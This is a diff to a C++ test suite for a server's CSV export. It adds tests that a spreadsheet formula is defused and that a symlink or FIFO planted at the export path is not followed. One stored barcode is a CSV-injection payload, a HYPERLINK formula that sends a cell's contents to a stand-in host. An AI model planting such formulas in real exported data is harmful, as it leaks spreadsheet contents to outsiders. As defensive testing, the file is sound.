@@ -8,6 +8,7 @@
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 #include <pty.h>
+#include <sys/stat.h>
 #include <termios.h>
 #include <unistd.h>
 
@@ -263,7 +264,7 @@ TEST_F(Mesure, TheCsvExportQuotesFieldsAndHonoursRanges) {
   auto csv = Http(st_.port(), "GET", "/api/mesurecsv");
   ASSERT_EQ(csv.status, 200u);
   EXPECT_EQ(csv.Header("Content-Type"), "text/csv; charset=utf-8");
-  EXPECT_FALSE(csv.HasHeader("Content-Disposition"));
+  EXPECT_EQ(csv.Header("Content-Disposition"), R"(attachment; filename="mesure.csv")");
   std::string header = "state,error,uid,barcode,time,weight,length,height,width,photo,deliveredto1c\n";
   ASSERT_THAT(csv.body, StartsWith(header + ",,1,\"a,\"\"b\"\"\","));
   EXPECT_THAT(csv.body, HasSubstr(",1250,200,100,300," + st_.Path("photos/1.png").string() + ",\n"));
@@ -277,6 +278,40 @@ TEST_F(Mesure, TheCsvExportQuotesFieldsAndHonoursRanges) {
   auto part = Http(st_.port(), "GET", "/api/mesurecsv", "", {{"Range", "bytes=0-4"}});
   EXPECT_EQ(part.status, 206u);
   EXPECT_EQ(part.body, "state");
+  EXPECT_EQ(part.Header("Content-Disposition"), R"(attachment; filename="mesure.csv")");
+}
+
+TEST_F(Mesure, TheCsvExportDefusesFormulasAndFollowsNoLinkAtItsPath) {
+  storeOne();
+  std::string formula = R"x(=HYPERLINK(\"http://x/?\"&D3,\"open\"))x";
+  ASSERT_EQ(Http(st_.port(), "PUT", "/api/mesure/1", R"({"id":1,"barcode":")" + formula + R"("})").status, 200u);
+  auto csv = Http(st_.port(), "GET", "/api/mesurecsv");
+  ASSERT_EQ(csv.status, 200u);
+  EXPECT_THAT(csv.body, HasSubstr(R"x(,,1,"'=HYPERLINK(""http://x/?""&D3,""open"")",)x"));
+  EXPECT_THAT(csv.body, HasSubstr(",1250,200,100,300,"));
+
+  // A link planted at the export's path: its target stays as it was, and the
+  // export is still sent, only not kept in the file.
+  st_.WriteFile("victim", "precious");
+  fs::remove(st_.Path("mesure.csv"));
+  fs::create_symlink(st_.Path("victim"), st_.Path("mesure.csv"));
+  auto linked = Http(st_.port(), "GET", "/api/mesurecsv");
+  EXPECT_EQ(linked.status, 200u);
+  EXPECT_EQ(linked.body, csv.body);
+  EXPECT_EQ(st_.ReadFile("victim"), "precious");
+  EXPECT_TRUE(fs::is_symlink(st_.Path("mesure.csv")));
+  EXPECT_THAT(st_.Log(), HasSubstr("Unable to create file  : open " + st_.Path("mesure.csv").string() +
+                                   ": too many levels of symbolic links"));
+
+  // Nor a FIFO, which would hold the export for ever.
+  fs::remove(st_.Path("mesure.csv"));
+  ASSERT_EQ(::mkfifo(st_.Path("mesure.csv").c_str(), 0644), 0);
+  EXPECT_EQ(Http(st_.port(), "GET", "/api/mesurecsv").body, csv.body);
+  fs::remove(st_.Path("mesure.csv"));
+  EXPECT_EQ(Http(st_.port(), "GET", "/api/mesurecsv").status, 200u);
+  EXPECT_EQ(st_.ReadFile("mesure.csv"), csv.body);
+  EXPECT_EQ(fs::status(st_.Path("mesure.csv")).permissions() & fs::perms::all,
+            fs::perms::owner_read | fs::perms::owner_write | fs::perms::group_read | fs::perms::others_read);
 }
 
 TEST_F(Mesure, ConcurrentTriggersAndSavesKeepTheHistoryBound) {
